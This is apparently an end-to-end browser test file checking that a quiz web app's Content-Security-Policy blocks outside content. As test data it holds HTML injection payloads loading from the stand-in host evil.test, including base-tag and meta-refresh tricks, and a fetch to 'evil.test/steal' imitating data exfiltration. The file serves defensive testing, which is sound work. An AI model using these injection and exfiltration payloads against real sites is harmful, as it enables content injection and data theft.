import type { Page } from 'playwright-core';

import { contentSecurityPolicy } from '../src/client/content/contentPolicy';
import { eventually } from './eventually';
import { setUpApp } from './harness';
import { goToQuestion, option, signIn, startTest } from './testRoad';

jest.setTimeout(120_000);

const app = setUpApp();

/** Every address the page asks for, from now on. */
function watchRequests(page: Page): string[] {
  const seen: string[] = [];
  page.on('request', (request) => seen.push(request.url()));
  return seen;
}

/** Reloads the page with a recorder of the policy's violation reports in place from the start. */
async function recordViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    // The policy comes twice, in the page and as the server's header, and each copy reports.
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = `${event.effectiveDirective} ${event.blockedURI}`;
      if (!seen.includes(report)) seen.push(report);
    });
  });
  await page.reload();
  return () => page.evaluate(() => (window as unknown as { __violations: string[] }).__violations);
}

// Everything that could pull a picture, a page or a script from elsewhere into question text.
const HOSTILE_QUESTION = [
  '<p>Hostile question</p>',
  '<img src="http://evil.test/img.png" srcset="http://evil.test/srcset.png 2x">',
  '<picture><source srcset="http://evil.test/source.png"><img src="http://evil.test/picture.png"></picture>',
  '<svg><image href="http://evil.test/svg.png"></image></svg>',
  '<input type="image" src="http://evil.test/input.png">',
  '<video poster="http://evil.test/poster.png"></video>',
  '<object data="http://evil.test/object"></object><embed src="http://evil.test/embed">',
  '<link rel="stylesheet" href="http://evil.test/sheet.css">',
  '<style>@import url(http://evil.test/import.css); p { background: url(http://evil.test/bg.png) }</style>',
  '<p style="background-image: url(http://evil.test/inline.png)">styled</p>',
  '<base href="http://evil.test/"><img src="/static/diagrams/inline.png">',
  '<meta http-equiv="refresh" content="0; url=http://evil.test/away">',
  '<table background="http://evil.test/table.png"><tr><td>cell</td></tr></table>',
].join('');

describe('the web page under its Content-Security-Policy', () => {
  it('carries the policy, and the browser holds everything outside it back', async () => {
    const { page } = await app.open('/');
    const violations = await recordViolations(page);
    await page.getByLabel('Email Address').waitFor();
    const policy = await page
      .locator('head meta[http-equiv="Content-Security-Policy"]')
      .getAttribute('content', { timeout: 2000 });
    expect(policy).toBe(contentSecurityPolicy(app.baseUrl, 'meta'));
    // Before every style and script of the page as served, so that none escapes it.
    const reply = await page.request.get(`${app.baseUrl}/`);
    // The header form adds what a page cannot say of itself: no one may frame it.
    expect(reply.headers()['content-security-policy']).toBe(
      contentSecurityPolicy(app.baseUrl, 'header'),
    );
    const served = await reply.text();
    const at = served.indexOf('http-equiv="Content-Security-Policy"');
    expect(at).toBeGreaterThan(0);
    expect(served.slice(0, at)).not.toMatch(/<style|<script|<link/i);

    app.allowConsoleErrors(/Content Security Policy/);
    // The other origin answers everything, so only the policy can keep its replies out.
    const answered: string[] = [];
    page.on('requestfinished', (request) => answered.push(request.url()));
    for (const origin of ['http://evil.test', 'https://evil.test']) {
      await page.route(`${origin}/**`, (route) =>
        route.fulfill({ status: 200, contentType: 'text/plain', body: 'window.__ran = true' }),
      );
    }
    // Page code as text: the test's compiler would lend it helpers the page does not have.
    const outcome = (await page.evaluate(`(() => {
      const add = (tag, attributes, text) => {
        const element = document.createElement(tag);
        for (const name of Object.keys(attributes)) element.setAttribute(name, attributes[name]);
        element.textContent = text || '';
        document.body.append(element);
      };
      add('img', { src: 'http://evil.test/probe.png' });
      add('iframe', { src: 'https://evil.test/frame' });
      add('object', { data: 'https://evil.test/object' });
      add('script', {}, 'window.__ran = true');
      add('script', { src: 'https://evil.test/script.js' });
      return fetch('https://evil.test/steal')
        .then(() => true, () => false)
        .then((fetched) => new Promise((resolve) =>
          setTimeout(() => resolve({ fetched, ran: window.__ran === true }), 300)));
    })()`)) as { fetched: boolean; ran: boolean };
    expect(outcome).toEqual({ fetched: false, ran: false });
    // Frames and objects are reported by their origin only.
    await eventually(async () =>
      expect((await violations()).sort()).toEqual(
        [
          'img-src http://evil.test/probe.png',
          'frame-src https://evil.test',
          'object-src https://evil.test',
          'script-src-elem inline',
          'script-src-elem https://evil.test/script.js',
          'connect-src https://evil.test/steal',
        ].sort(),
      ),
    );
    expect(answered.filter((url) => url.includes('evil.test'))).toEqual([]);
  });

  it('a hostile question loads nothing from another origin', async () => {
    const { page } = await app.open('/');
    app.allowConsoleErrors(/Setting the document's base URI to 'http:\/\/evil\.test\/' violates/);
    const violations = await recordViolations(page);
    const seen = watchRequests(page);
    await signIn(page);
    await page.route('**/api/question/public_mass_cbt_question_get/**', async (route) => {
      const response = await route.fetch();
      const reply = (await response.json()) as { data: { cbt_question: string }[] };
      reply.data[0].cbt_question = HOSTILE_QUESTION;
      await route.fulfill({ response, json: reply });
    });
    await startTest(page, 'DEMO2026');
    await page.getByText('Hostile question', { exact: true }).waitFor();
    await page.getByText('cell', { exact: true }).waitFor();
    await page.waitForLoadState('networkidle');

    expect(seen.filter((url) => new URL(url).origin !== app.baseUrl)).toEqual([]);
    // The one report: the browser's parser of question content may not take the content's base.
    expect(await violations()).toEqual(['base-uri http://evil.test/']);
    expect(new URL(page.url()).origin).toBe(app.baseUrl);
  });

  it('runs the road of a test and the legacy list without a single violation', async () => {
    const { page } = await app.open('/');
    const violations = await recordViolations(page);
    await signIn(page);
    await startTest(page, 'DEMO2026');
    await option(page, '56').click();
    await goToQuestion(page, 3);
    await page.getByLabel('Question image, tap to zoom', { exact: true }).click();
    await page.getByRole('img', { name: 'Diagram' }).waitFor();
    await page.getByRole('button', { name: 'Close diagram' }).click();
    await goToQuestion(page, 4);
    await page.getByLabel('Tap to enlarge diagram 2', { exact: true }).click();
    await page.getByRole('button', { name: 'Close diagram' }).click();
    await page.getByRole('button', { name: 'Submit Test' }).click();
    await page.getByRole('button', { name: 'Submit', exact: true }).click();
    await page.getByText('Test Completed!', { exact: true }).waitFor();

    expect(await violations()).toEqual([]);

    // The legacy list, opened by its address (a fresh page, with the recorder from its start).
    await page.route('**/api/question/public_mass_cbt_question_get/**', (route) =>
      route.fulfill({
        json: {
          message: 'Questions loaded',
          data: [
            {
              cbt_question_id: 1,
              cbt_question: '<p>Study it.</p><p><img src="/static/diagrams/inline.png"></p>',
              images: [{ id: 1, diagram: '/static/diagrams/triangle.png' }],
              cbt_answer: [{ answer_id: 11, cbt_question_id: 1, options: '5 cm' }],
            },
          ],
        },
      }),
    );
    await page.goto(`${app.baseUrl}/footer?cbt_passcode=DEMO2026&userTestIdGet=K1`);
    await page.getByText('Study it.', { exact: true }).waitFor();
    await page.getByRole('button', { name: 'Tap to enlarge diagram' }).first().click();
    await page.locator('div[aria-label="Diagram"]').first().waitFor();
    await page.waitForLoadState('networkidle');
    expect(await violations()).toEqual([]);
  });
});
